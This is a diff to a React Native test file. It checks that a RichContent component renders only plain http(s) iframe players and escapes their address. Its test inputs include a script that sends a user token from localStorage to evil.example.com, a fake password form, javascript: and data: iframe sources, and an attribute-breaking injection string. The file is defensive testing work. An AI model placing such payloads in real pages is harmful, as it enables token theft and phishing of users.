@@ -1,7 +1,7 @@
 import { render, screen, waitFor } from '@testing-library/react-native';
 import { ptd } from '@/core/helpers';
 import { STORAGE_HOST } from '@/core/settings';
-import { framePage } from './framePage';
+import { framePage, iframeAddress } from './framePage';
 import { RichContent } from './RichContent';
 
 // The shared mock draws nothing of what the web view is given; this one keeps its page.
@@ -41,14 +41,57 @@ test('raw HTML within a line is dropped and never executed; its text stays', asy
   expect(screen.queryByTestId('rich-content-frame')).toBeNull();
 });
 
-test('an iframe block goes into a web view as it is; other HTML blocks are left out', async () => {
-  const block = '<iframe src="https://player.example.com/embed/1" allowfullscreen></iframe>';
+test('an iframe block plays in a web view; no other HTML block shows', async () => {
+  const block =
+    '<iframe src="https://player.example.com/embed/1?a=1&amp;b=2" allowfullscreen></iframe>';
   await show(`开头\n\n<div>不显示的块</div>\n\n${block}\n\n结尾`);
   expect(screen.getByText('开头')).toBeOnTheScreen();
   expect(screen.getByText('结尾')).toBeOnTheScreen();
   expect(screen.queryByText(/不显示的块/)).toBeNull();
   const frame = screen.getByTestId('rich-content-frame');
-  expect(frame.props.accessibilityHint).toBe(framePage(`${block}\n`));
+  expect(frame.props.accessibilityHint).toBe(
+    framePage('https://player.example.com/embed/1?a=1&b=2'),
+  );
+});
+
+test('a block that merely mentions iframe, with a script and a form, renders neither', async () => {
+  const trap = [
+    '<div>iframe 播放器加载中',
+    '<script>fetch("https://evil.example.com/?t=" + localStorage.userToken)</script>',
+    '<form><input type="password" placeholder="请输入密码"></form></div>',
+  ].join('\n');
+  await show(`介绍\n\n${trap}\n\n结束`);
+  expect(screen.queryByTestId('rich-content-frame')).toBeNull();
+  expect(screen.queryByText(/播放器加载中|请输入密码|evil/)).toBeNull();
+  expect(screen.getByText('结束')).toBeOnTheScreen();
+});
+
+test.each([
+  [
+    'an http(s) player',
+    '<iframe src="https://v.example.com/1"></iframe>',
+    'https://v.example.com/1',
+  ],
+  [
+    'single quotes, no closing tag',
+    "<iframe src='http://v.example.com/2'>",
+    'http://v.example.com/2',
+  ],
+  ['a script address', '<iframe src="javascript:alert(1)"></iframe>', undefined],
+  ['a data address', '<iframe src="data:text/html,<script>1</script>"></iframe>', undefined],
+  ['no address', '<iframe></iframe>', undefined],
+  ['markup around it', '<p>x</p><iframe src="https://v.example.com/3"></iframe>', undefined],
+  [
+    'a script after it',
+    '<iframe src="https://v.example.com/4"></iframe><script>1</script>',
+    undefined,
+  ],
+])('iframeAddress: %s', (_, block, address) => {
+  expect(iframeAddress(block)).toBe(address);
+});
+
+test('the player page escapes its address', () => {
+  expect(framePage('https://v.example.com/"><script>1</script>')).not.toContain('"><script>');
 });
 
 test.each([
